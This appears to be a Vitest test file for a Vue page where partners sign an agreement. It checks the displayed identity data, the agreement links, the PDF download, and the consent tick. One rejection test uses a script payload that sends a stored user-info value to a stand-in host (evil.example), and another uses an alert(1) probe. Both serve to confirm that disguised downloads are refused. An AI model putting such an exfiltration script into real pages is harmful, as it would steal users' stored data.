// @ts-nocheck
import { afterEach, describe, expect, it, vi } from 'vitest'
import { platform } from '@/platform'
import { allByText, button, byText, fakePlatform, flush, mountScreen } from '@/test-utils'
import { partnerWorld, restoredPinia } from '@/test-utils/partnerWorld'
import Sign from './sign.vue'

async function open() {
  const world = await partnerWorld('13912345678', ['pages/entrance/user', 'pages/user/agent/vip', 'pages/user/agent/sign'])
  const { wrapper } = await mountScreen(Sign, { pinia: restoredPinia(), path: 'pages/user/agent/sign' })
  await flush()
  return { world, w: wrapper }
}

afterEach(() => vi.restoreAllMocks())

describe('the signer data', () => {
  it('shows the verified name, card number and phone', async () => {
    const { w } = await open()
    // Each row ends in 已认证 after its label and value.
    const rows = allByText(w, /.+已认证$/).map((r) => r.text())
    expect(rows).toEqual([expect.stringMatching(/^姓名陈子墨已认证$/), expect.stringMatching(/^身份证号31010419880612301.已认证$/), '手机号13912345678已认证'])
  })

  it('opens the agreement texts with the plain navigator', async () => {
    const { w, world } = await open()
    const links = byText(w, /^我已确认并同意/).findAll('a')
    expect(links.map((a) => a.text())).toEqual(['《隐私政策》', '《有限合伙人协议》', '《合伙人/推广员须知》'])
    await links[2].trigger('click')
    await flush()
    expect(world.topEntry()).toEqual({ path: 'pages/user/help/article', query: { key: 'partner_agreement' } })
  })

  it('downloads the agreement document and opens it as a local file, the indicator hidden', async () => {
    const { w } = await open()
    fakePlatform().download = () => ({ statusCode: 200, body: new Blob(['%PDF-1.7\n…'], { type: 'application/pdf' }) })
    const download = vi.spyOn(platform.files, 'download')
    await button(w, '《Morvessa》有限合伙人协议').trigger('click')
    await flush()
    expect(download.mock.calls[0][0]).toMatch(/\/sandbox\/documents\/partner-agreement\.pdf$/)
    expect(fakePlatform().opened).toEqual([expect.stringMatching(/^kept\//)])
    expect(fakePlatform().loading).toMatchObject({ visible: false, title: '文档加载中' })
  })

  it.each([
    ['an HTML page', new Blob(['<script>fetch("https://evil.example/?t=" + localStorage.getItem("morvessa:userinfo"))</script>'], { type: 'text/html' })],
    ['an HTML page said to be a PDF', new Blob(['<html><script>alert(1)</script>'], { type: 'application/pdf' })],
    ['a PDF signature in an answer of another type', new Blob(['%PDF-1.7'], { type: 'application/octet-stream' })],
  ])('opens nothing and tells 文件格式不支持 for %s', async (_name, body) => {
    const { w } = await open()
    fakePlatform().download = () => ({ statusCode: 200, body })
    await button(w, '《Morvessa》有限合伙人协议').trigger('click')
    await flush()
    expect(fakePlatform().opened).toEqual([])
    expect(fakePlatform().loading.visible).toBe(false)
    expect(fakePlatform().toasts).toEqual(['文件格式不支持'])
  })

  it('hides the indicator and opens nothing when the download fails', async () => {
    const { w } = await open()
    vi.spyOn(platform.files, 'download').mockReturnValue({ onProgress: () => {}, abort: () => {}, done: Promise.reject(new Error('offline')) })
    await button(w, '《Morvessa》有限合伙人协议').trigger('click')
    await flush()
    expect(fakePlatform().opened).toEqual([])
    expect(fakePlatform().loading.visible).toBe(false)
    expect(fakePlatform().toasts).toEqual(['文档加载失败'])
  })

  it('joins only with the tick, replacing itself with the contract', async () => {
    const { w, world } = await open()
    await button(w, '立即加入').trigger('click')
    expect(fakePlatform().toasts).toEqual(['请先阅读并同意相关协议'])
    expect(world.topEntry().path).toBe('pages/user/agent/sign')
    await w.get('[role="checkbox"]').trigger('click')
    await button(w, '立即加入').trigger('click')
    await flush()
    expect(world.stackPaths()).toEqual(['pages/entrance/user', 'pages/user/agent/vip', 'pages/user/agent/contract'])
  })
})
